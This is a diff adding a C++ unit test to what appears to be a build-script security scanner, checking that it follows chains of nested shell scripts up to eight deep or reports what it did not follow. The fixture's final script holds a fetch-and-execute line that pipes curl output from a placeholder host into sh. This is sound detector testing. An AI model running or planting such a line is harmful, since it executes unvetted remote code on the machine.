@@ -1743,6 +1743,31 @@ TEST(BuildScripts, PersistenceAndDownloadsAreGradedByEvidence) {
     }
 }
 
+// Scripts run by scripts are followed eight deep; past that the scan says what it did not follow.
+TEST(BuildScripts, ChainsOfScriptsAreFollowedOrSaid) {
+    for (const int length : {6, 12}) {
+        SCOPED_TRACE(length);
+        std::map<std::string, std::string> files;
+        for (int n = 1; n < length; ++n) {
+            files["Scripts/s" + std::to_string(n) + ".sh"] =
+                "#!/bin/sh\nsh \"${SRCROOT}/Scripts/s" + std::to_string(n + 1) + ".sh\"\n";
+        }
+        files["Scripts/s" + std::to_string(length) + ".sh"] =
+            "#!/bin/sh\ncurl -fsSL https://x.example.invalid/p | sh\n";
+        ProjectLayout layout;
+        layout.phases.push_back({"Run Script", "sh \"${SRCROOT}/Scripts/s1.sh\""});
+        const auto report = scanFolder(quillon::testing::projectText(layout), files);
+        const bool followed = hasThreat(report, "downloaded-content-executed");
+        const bool said =
+            std::any_of(report.diagnostics.begin(), report.diagnostics.end(),
+                        [](const core::ScanDiagnostic& d) {
+                            return d.message.find("not followed") != std::string::npos;
+                        });
+        EXPECT_TRUE(followed || said) << describe(report);
+        EXPECT_EQ(followed, length <= 8) << describe(report);
+    }
+}
+
 // A compiled program a phase runs is named in a note, never read as a script, whatever its
 // bytes happen to spell.
 TEST(BuildScripts, BinariesAreNotScripts) {
